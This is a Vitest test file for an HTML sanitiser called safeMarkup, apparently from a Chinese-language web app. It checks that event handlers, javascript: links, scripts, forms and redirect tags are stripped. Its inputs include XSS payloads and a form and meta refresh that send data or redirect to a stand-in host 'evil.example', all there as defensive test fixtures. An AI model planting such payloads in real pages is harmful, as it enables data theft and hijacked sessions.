import { describe, expect, it } from 'vitest'
import { FORBIDDEN_TAGS, outsideAddress, safeMarkup, type SafeMarkupOptions } from './markup'

/** The markup as a parsed fragment, so tests read structure rather than spelling. */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

describe('safeMarkup', () => {
  it('removes handlers and javascript: links and keeps the formatting', () => {
    const out = parse(
      safeMarkup(
        '<p style="color:red" onclick="steal()">说明<strong>重点</strong></p>' +
          '<img src="a.jpg" onerror="steal()" width="100">' +
          '<a href="javascript:steal()">点此</a><script>steal()</script>' +
          '<table><tbody><tr><td>一</td></tr></tbody></table>',
      ),
    )
    const p = out.querySelector('p')!
    expect(p.getAttribute('style')).toBe('color:red')
    expect(p.hasAttribute('onclick')).toBe(false)
    expect(p.querySelector('strong')?.textContent).toBe('重点')
    const img = out.querySelector('img')!
    expect(img.getAttribute('src')).toBe('a.jpg')
    expect(img.getAttribute('width')).toBe('100')
    expect(img.hasAttribute('onerror')).toBe(false)
    const link = out.querySelector('a')!
    expect(link.textContent).toBe('点此')
    // Only the address goes; the link element and its words stay.
    expect(link.hasAttribute('href')).toBe(false)
    expect(out.querySelector('script')).toBeNull()
    expect(out.querySelector('td')?.textContent).toBe('一')
  })

  it('gives a picture without words an empty alt, and keeps the words of one that has them', () => {
    const box = parse(safeMarkup('<p><img src="/a.png"><img src="/b.png" alt="车内"></p>'))
    // An absent `alt` would read as null, so '' proves that the attribute was really added.
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('alt'))).toEqual(['', '车内'])
  })

  it('opens a kept link beside the app', () => {
    const link = parse(safeMarkup('<a href="https://example.com/x">x</a>')).querySelector('a')!
    expect(link.getAttribute('href')).toBe('https://example.com/x')
    expect(link.getAttribute('target')).toBe('_blank')
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  })

  const HERE = window.location.origin
  const GOODS_FORM =
    '<p>兑换说明</p><form action="https://evil.example/steal" method="post"><input name="card" value="1">' +
    '<button type="submit" formaction="https://evil.example/x">立即领取</button></form>'

  // Whatever the server sends, under whichever options a screen gives: no form or field is drawn,
  // and every link that keeps an address leaves for another site in a tab of its own.
  it.each<[string, string, SafeMarkupOptions, { links: string[]; text?: string }]>([
    ['a goods text with a form, a field and a submit button', GOODS_FORM, { styleSheets: true }, { links: [], text: '兑换说明立即领取' }],
    ['fields of every kind', '<select><option>红</option></select><textarea>写点什么</textarea><input type="image" src="x.png"><output>1</output>', {}, { links: [], text: '红写点什么1' }],
    ['a details box and a dialog', '<details open><summary>展开</summary>内容</details><dialog open>弹窗</dialog>', {}, { links: [], text: '展开内容弹窗' }],
    ['fields a screen lists as allowed', '<form><input><button>提交</button></form><p>说明</p>', { allowedTags: '<form><input><button><p>' }, { links: [], text: '提交说明' }],
    ['an editable paragraph', '<p contenteditable="true">改我</p>', {}, { links: [], text: '改我' }],
    ['a link into the app itself', `<a href="${HERE}/index.php/Wap/User/user_logout/">退出</a><a href="/">首页</a><a href="?x=1">再来</a><a href="#top">顶部</a>`, {}, { links: [], text: '退出首页再来顶部' }],
    ['a link that names its own target', '<a href="https://dealer.example/a" target="_self" rel="opener">官网</a>', {}, { links: ['https://dealer.example/a'] }],
    ['a protocol-relative outside link', '<a href="//dealer.example/b">活动</a>', {}, { links: ['http://dealer.example/b'] }],
    ['addresses that are no web page', '<a href="javascript:alert(1)">a</a><a href="data:text/html,x">b</a><a href="tel:10086">c</a><a href="mailto:a@b.c">d</a>', {}, { links: [] }],
    ['an image map', '<img src="m.png" usemap="#m"><map name="m"><area href="/reload" shape="rect" coords="0,0,9,9"><area href="https://dealer.example/c" shape="rect" coords="9,9,19,19"></map>', {}, { links: ['https://dealer.example/c'] }],
    ['a link inside SVG', '<svg><a href="/" xlink:href="/"><text>点</text></a></svg>', {}, { links: [] }],
    ['a base and a refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><a href="x">相对</a>', {}, { links: [] }],
  ])('%s', (_, html, options, expected) => {
    const out = parse(safeMarkup(html, options))
    const all = [...out.querySelectorAll('*')]
    expect(all.map((el) => el.localName).filter((name) => (FORBIDDEN_TAGS as readonly string[]).includes(name.toLowerCase()))).toEqual([])
    expect(all.filter((el) => el.hasAttribute('contenteditable') || el.hasAttribute('formaction') || el.hasAttribute('action'))).toEqual([])
    const addressed = all.filter((el) => el.hasAttribute('href') || el.hasAttribute('xlink:href'))
    expect(addressed.map((el) => el.getAttribute('href'))).toEqual(expected.links)
    for (const link of addressed) expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
    if (expected.text !== undefined) expect(out.textContent).toBe(expected.text)
  })

  it.each([
    ['https://dealer.example/x', 'https://dealer.example/x'],
    ['/index.php', undefined],
    ['https://app.example/index.php', undefined],
    ['ftp://dealer.example/', undefined],
    ['http://[bad', undefined],
    [null, undefined],
  ])('%s from the app at app.example leaves for %s', (href, expected) => {
    expect(outsideAddress(href, 'https://app.example/index.html')).toBe(expected)
  })

  // The same two tags in both accepted forms, a list of names and a string of opening tags, must
  // give the same result.
  it.each([
    ['names', ['p', 'img']],
    ['strip_tags form', '<p><img>'],
  ])('with allowed tags as %s keeps only those (their text stays)', (_, allowedTags) => {
    const out = parse(safeMarkup('<p>a<b>b</b></p><img src="x.png"><div>c</div>', { allowedTags }))
    expect([...out.querySelectorAll('*')].map((e) => e.tagName.toLowerCase())).toEqual(['p', 'img'])
    // The `b` and `div` elements are unwrapped, not deleted with their content: "a", "b" and "c"
    // join up as "abc".
    expect(out.textContent).toBe('abc')
  })

  it('keeps style sheets only when asked, and data attributes and added attributes always', () => {
    const html = '<style>p{color:red}</style><p data-pic="2" data-x="1">t</p>'
    expect(parse(safeMarkup(html)).querySelector('style')).toBeNull()
    // Both options are needed here: `allowedTags` replaces the default list, so `style` has to be
    // named in it, and without `styleSheets` it would be filtered out again.
    const kept = parse(safeMarkup(html, { styleSheets: true, allowedTags: ['style', 'p'] }))
    expect(kept.querySelector('style')?.textContent).toBe('p{color:red}')
    expect(kept.querySelector('p')?.dataset.pic).toBe('2')
  })

  // Missing values are turned into '' before the conversion to text, which would otherwise show
  // the words "undefined" or "null".
  it.each([[undefined], [null], ['']])('shows nothing for %s', (value) => {
    expect(safeMarkup(value)).toBe('')
  })
})
